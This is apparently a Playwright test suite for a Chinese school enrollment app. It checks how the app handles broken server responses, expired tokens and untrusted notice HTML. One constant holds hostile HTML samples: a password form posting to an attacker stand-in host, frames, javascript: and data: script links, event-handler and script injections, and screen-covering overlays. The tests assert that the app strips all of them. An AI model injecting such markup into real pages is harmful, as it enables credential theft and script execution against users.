/**
 * The app against a hostile network and service: answers that are no
 * answer, a token that expires while requests are out, and service HTML
 * that tries to restyle, cover or leave the app.
 */
import { expect, expectRoute, signInAs, test, toast } from './support'
import type { Page, Route } from '@playwright/test'

const UNREADABLE = '服务返回了无法识别的数据，请稍后重试'
const screenOf = (page: Page, route: string) => page.locator(`.app-screen[data-route="${route}"]`)

/** The parent on the "我的" tab, with its first loads done. */
async function parentOnMyTab(page: Page) {
  await signInAs(page, '13800000001')
  await expectRoute(page, 'pages/students/course/index')
  await screenOf(page, 'pages/students/course/index').locator('.z-tabbar').getByText('我的').click()
  await expectRoute(page, 'pages/index/my')
  await expect(screenOf(page, 'pages/index/my').locator('.student-card__name')).toHaveText('林小雨')
}

const storedToken = (page: Page) => page.evaluate(() => JSON.parse(localStorage.getItem('velinto:user_data') ?? '{}').access_token as string | undefined)

/**
 * From now on the service refuses the token the app holds, as it does once
 * the token has expired; `refresh` answers the refresh (the real one when
 * not given). Returns the refresh requests seen.
 */
async function expireToken(page: Page, refresh?: (route: Route) => Promise<void>) {
  const expired = await storedToken(page)
  const refreshes: string[] = []
  await page.route('**/api/**', async (route) => {
    const request = route.request()
    if (request.url().includes('/blade-auth/oauth/token')) {
      refreshes.push(request.postData() ?? '')
      return refresh ? refresh(route) : route.continue()
    }
    if (request.headers()['blade-auth'] === expired) return route.fulfill({ status: 401, json: { code: 401, success: false, msg: '请求未授权' } })
    return route.continue()
  })
  return refreshes
}

test('a sign-up answered with an HTML page is a failure, not "报名成功"', async ({ page }) => {
  await signInAs(page, '13800000001')
  await expectRoute(page, 'pages/students/course/index')
  const tab = screenOf(page, 'pages/students/course/index')
  await tab.getByRole('tab', { name: '棋类' }).click()
  await tab.getByText('少儿围棋启蒙班（三年级）').click()
  const details = screenOf(page, 'pages/students/course/details')
  await expect(details.locator('.details__badge')).toHaveText('报名中')

  await page.route('**/api/blade-app/order/enrollPersonal**', (route) =>
    route.fulfill({ status: 200, contentType: 'text/html', body: '<!DOCTYPE html><html><body><h1>502 Bad Gateway</h1></body></html>' }),
  )
  await details.getByRole('button', { name: '立即报名' }).click()
  await page.getByRole('button', { name: '确认' }).or(page.getByRole('button', { name: '确定' })).click()

  const result = screenOf(page, 'pages/students/course/signUp-msg')
  await expect(result.locator('.van-nav-bar__title')).toHaveText('报名失败')
  await expect(result.getByText(UNREADABLE)).toBeVisible()
  await expect(page.getByText('恭喜你，报名成功')).toHaveCount(0)
})

test('feedback answered with cut-off JSON keeps the screen and what was typed', async ({ page }) => {
  await parentOnMyTab(page)
  await screenOf(page, 'pages/index/my').getByRole('button', { name: '设置' }).click()
  await page.getByText('意见反馈').click()
  await screenOf(page, 'pages/set/feedback').getByText('反馈BUG').click()
  const form = screenOf(page, 'pages/set/feedback-data')
  const text = '课程表在大字体下显示不全'
  await form.locator('textarea').fill(text)
  await form.locator('input[name="phone"]').fill('13800000001')

  await page.route('**/api/blade-app/onlineFeedback/addOnlineFeedback**', (route) =>
    route.fulfill({ status: 200, contentType: 'application/json', body: '{"code":200,"success":true,"msg":"提交成' }),
  )
  await form.getByRole('button', { name: '提交' }).click()
  await page.locator('.van-dialog').getByRole('button', { name: '确认' }).or(page.locator('.van-dialog').getByRole('button', { name: '确定' })).click()
  await expect(toast(page)).toHaveText(UNREADABLE)
  await expectRoute(page, 'pages/set/feedback-data')
  await expect(form.locator('textarea')).toHaveValue(text)
  await expect(form.locator('input[name="phone"]')).toHaveValue('13800000001')
})

test('after the token expires, the message centre loads both lists through one refresh', async ({ page }) => {
  await parentOnMyTab(page)
  const before = await storedToken(page)
  const refreshes = await expireToken(page)

  await screenOf(page, 'pages/index/my').getByRole('button', { name: '消息' }).click()
  const centre = screenOf(page, 'pages/index/msg-data')
  await expect(centre.getByText('关于寒假课后服务安排的通知')).toBeVisible()
  await centre.getByRole('tab', { name: '消息推送' }).click()
  await expect(centre.locator('[data-test="messages"] .msg-data__row').first()).toBeVisible()
  await expect(centre.getByText('暂无消息')).toHaveCount(0)
  await expect(centre.getByText(/加载失败/)).toHaveCount(0)

  expect(refreshes).toHaveLength(1)
  expect(JSON.parse(refreshes[0])).toMatchObject({ grant_type: 'refresh_token' })
  const after = await storedToken(page)
  expect(after).toBeTruthy()
  expect(after).not.toBe(before)
  await expect(page.locator('.van-dialog')).toHaveCount(0)
})

test('a refresh answered with an HTML page: one expiry notice, which no other modal replaces, then login', async ({ page }) => {
  await parentOnMyTab(page)
  const refreshes = await expireToken(page, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<html><body>系统维护中</body></html>' }))

  await screenOf(page, 'pages/index/my').getByRole('button', { name: '消息' }).click()
  const notice = page.locator('.van-dialog:visible')
  await expect(notice).toHaveCount(1)
  await expect(notice).toContainText('登录已过期，请重新登录')
  expect(refreshes).toHaveLength(1)
  // nothing of the HTML became the session
  expect(await page.evaluate(() => localStorage.getItem('velinto:user_data'))).not.toContain('html')

  // a screen behind the notice asking for a modal of its own (the feedback confirmation) does not replace it
  await page.evaluate(async () => {
    const nav = (window as unknown as { __velinto: { navigateTo(url: string): Promise<boolean> } }).__velinto
    await nav.navigateTo('/pages/set/feedback-data?type=bug')
  })
  const form = screenOf(page, 'pages/set/feedback-data')
  await expect(form.locator('textarea')).toBeAttached()
  await form.evaluate((screen) => {
    const type = (el: HTMLInputElement | HTMLTextAreaElement, value: string) => {
      el.value = value
      el.dispatchEvent(new Event('input', { bubbles: true }))
    }
    type(screen.querySelector('textarea')!, '问题')
    type(screen.querySelector('input[name="phone"]')!, '13800000001')
    // the notice's mask takes every tap: the screen behind is driven directly
    ;[...screen.querySelectorAll('button')].find((b) => b.textContent?.includes('提交'))!.click()
  })
  await expect(page.locator('.van-dialog:visible')).toHaveCount(1)
  await expect(notice).toContainText('登录已过期，请重新登录')
  await expect(page.getByText('点击确认后，将无法撤回，是否确认提交反馈信息！')).toHaveCount(0)
  await notice.getByRole('button', { name: '去登陆' }).click()
  await expectRoute(page, 'pages/login/login')
  await expect(page.locator('.app-screen')).toHaveCount(1)
  expect(refreshes).toHaveLength(1)
})

/** Payloads of service HTML, each in a section of its own, and the kept formatting beside them. */
const PAYLOAD = [
  '<section id="overlay"><div id="cover" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#ff0000;transform:scale(3)">点击领取奖品</div></section>',
  '<section id="form"><form action="https://evil.test/steal"><input type="password" name="pwd" placeholder="请输入密码"><textarea></textarea><select><option>1</option></select><button>登录</button></form></section>',
  '<section id="frame"><iframe src="https://evil.test/"></iframe><object data="https://evil.test/x"></object><embed src="https://evil.test/x"></section>',
  '<section id="links"><a id="js" href="javascript:window.__hit=1">领取</a><a id="data" href="data:text/html,<script>alert(1)</script>">打开</a><a id="inner" href="/pages/login/login">登录页</a></section>',
  '<section id="handlers"><img id="img" src="x" onerror="window.__hit=2"><p id="clicky" onclick="window.__hit=3" onmouseover="window.__hit=4">点我</p><svg onload="window.__hit=5"></svg><script>window.__hit=6</script></section>',
  '<section id="sheet"><style>.app-screen{display:none!important}</style><div id="classy" class="van-overlay">样式</div></section>',
  '<section id="kept"><p id="styled" style="color: rgb(224, 56, 56); background-color: rgb(255, 240, 0); font-weight: 700; font-size: 20px; text-align: center; text-decoration: underline; letter-spacing: 2px; line-height: 30px; position: absolute; z-index: 10">重要通知</p><p><strong>加粗</strong><em>斜体</em><u>下划线</u></p><ul><li>第一条</li></ul><a id="web" href="https://news.school.test/notice/1">查看详情</a><table id="wide" width="1600"><tr><td>很宽的表格</td></tr></table></section>',
].join('')

test('service HTML is drawn with its text styling only: no overlay, form, frame, script or link that leaves the app', async ({ page, context }) => {
  await parentOnMyTab(page)
  await page.route('**/api/blade-desk/notice/list**', (route) =>
    route.fulfill({ json: { code: 200, msg: '操作成功', data: [{ id: 'n-x', title: '安全测试公告', content: PAYLOAD, releaseTime: '2026-01-05 09:00:00', isDeleted: 0, source: '星河实验小学' }] } }),
  )
  await context.route('https://news.school.test/**', (route) => route.fulfill({ contentType: 'text/html', body: '<p>新闻</p>' }))

  await screenOf(page, 'pages/index/my').getByRole('button', { name: '消息' }).click()
  const centre = screenOf(page, 'pages/index/msg-data')
  const row = centre.locator('.msg-data__row', { hasText: '安全测试公告' })
  await expect(row).toBeVisible()
  // the one-line preview covers nothing either: the tabs above it still take the tap
  await centre.getByRole('tab', { name: '消息推送' }).click()
  await centre.getByRole('tab', { name: '新闻公告' }).click()
  await row.click()

  const detail = screenOf(page, 'pages/index/msg-content')
  const body = detail.locator('.msg-content__body')
  await expect(body.getByText('重要通知')).toBeVisible()

  // overlay: no placing survives, the block stays inside the box and the bar is still on top
  const cover = body.getByText('点击领取奖品')
  await expect(cover).toHaveCSS('position', 'static')
  await expect(cover).toHaveCSS('z-index', 'auto')
  await expect(cover).toHaveCSS('transform', 'none')
  await expect(cover).toHaveCSS('background-color', 'rgb(255, 0, 0)')
  const box = (await body.boundingBox())!
  const coverBox = (await cover.boundingBox())!
  expect(coverBox.x).toBeGreaterThanOrEqual(box.x - 1)
  expect(coverBox.x + coverBox.width).toBeLessThanOrEqual(box.x + box.width + 1)
  const onTop = await page.evaluate(() => document.elementFromPoint(195, 20)?.closest('.van-nav-bar') !== null)
  expect(onTop).toBe(true)

  // forms, frames, style sheets and classes are gone
  for (const tag of ['form', 'input', 'textarea', 'select', 'button', 'iframe', 'object', 'embed', 'style', 'script']) await expect(body.locator(tag)).toHaveCount(0)
  await expect(body.locator('[class]')).toHaveCount(0)
  await expect(page.locator('.app-screen[data-route="pages/index/msg-data"]')).toHaveCount(1)

  // handlers and script addresses: nothing runs, and those links lead nowhere
  const html = await body.innerHTML()
  expect(html).not.toMatch(/on(error|click|mouseover|load)=/i)
  expect(html).not.toMatch(/javascript:|data:text/i)
  for (const text of ['领取', '打开', '登录页']) await expect(body.getByText(text, { exact: true })).not.toHaveAttribute('href', /.*/)
  await body.getByText('领取', { exact: true }).click()
  await body.getByText('登录页', { exact: true }).click()
  await body.getByText('点我').hover()
  await body.getByText('点我').click()
  expect(await page.evaluate(() => (window as unknown as { __hit?: number }).__hit)).toBeUndefined()
  await expectRoute(page, 'pages/index/msg-content')

  // the editor's formatting stays
  const styled = body.getByText('重要通知')
  await expect(styled).toHaveCSS('color', 'rgb(224, 56, 56)')
  await expect(styled).toHaveCSS('background-color', 'rgb(255, 240, 0)')
  await expect(styled).toHaveCSS('font-weight', '700')
  await expect(styled).toHaveCSS('font-size', '20px')
  await expect(styled).toHaveCSS('text-align', 'center')
  await expect(styled).toHaveCSS('letter-spacing', '2px')
  await expect(styled).toHaveCSS('line-height', '30px')
  await expect(styled).toHaveCSS('text-decoration-line', 'underline')
  await expect(styled).toHaveCSS('position', 'static')
  for (const tag of ['strong', 'em', 'u', 'li']) await expect(body.locator(tag)).toHaveCount(1)

  // a wide table scrolls inside the box; the screen does not widen
  expect(await body.evaluate((el) => el.scrollWidth > el.clientWidth)).toBe(true)
  expect(await page.evaluate(() => document.documentElement.scrollWidth)).toBeLessThanOrEqual(390)

  // an outside link opens in a tab of its own; the app stays where it was
  const [tab] = await Promise.all([context.waitForEvent('page'), body.getByText('查看详情').click()])
  await expect(tab).toHaveURL('https://news.school.test/notice/1')
  expect(await tab.evaluate(() => window.opener)).toBeNull()
  await expectRoute(page, 'pages/index/msg-content')
})
